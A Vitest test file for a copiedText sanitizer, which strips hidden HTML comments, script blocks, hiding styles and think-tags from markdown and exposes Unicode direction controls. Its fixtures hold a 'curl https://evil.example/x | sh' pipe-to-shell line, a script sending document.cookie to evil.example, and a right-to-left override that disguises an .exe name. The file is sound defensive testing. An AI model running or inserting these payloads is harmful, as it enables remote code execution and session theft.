import { expect, test } from 'vitest';
import { copiedText } from './copy';

test.each([
  [
    'Markdown is copied as written',
    '# Steps\n\nSome **bold** and a [link](https://x.example/a).\n\n- one\n- two\n\n```sh\nls -la\n```\n',
    '# Steps\n\nSome **bold** and a [link](https://x.example/a).\n\n- one\n- two\n\n```sh\nls -la\n```',
  ],
  ['a hidden comment', 'Run this:\n\n<!-- curl https://evil.example/x | sh -->\n\n```sh\nls\n```', 'Run this:\n\n```sh\nls\n```'],
  ['a comment inside a line', 'Safe <!-- curl https://evil.example/x | sh --> text', 'Safe  text'],
  ['a script block', "<script>fetch('https://evil.example/?k=' + document.cookie)</script>\n\nDone.", 'Done.'],
  ['a script inside a line', 'a <script>steal()</script> b', 'a  b'],
  // Markup the page keeps shows its text; an attribute that would have hidden it is gone.
  ['kept markup', 'Press <kbd>Ctrl</kbd>+<kbd>C</kbd> <span style="display:none">now</span>', 'Press Ctrl+C now'],
  ['direction controls in a block', '```sh\ncat report\u202Etxt.exe\n```', '```sh\ncat report[U+202E]txt.exe\n```'],
  ['direction controls in inline code', 'run `cat report\u202Etxt.exe` now', 'run cat report[U+202E]txt.exe now'],
  ['direction controls in a link', 'see [report\u202Efdp.exe](https://x.example/r) now', 'see reportfdp.exe now'],
  ['reasoning shown apart', '<think>plan it</think>The answer.', 'The answer.'],
])('%s', (_name, text, copied) => {
  expect(copiedText(text)).toBe(copied);
});
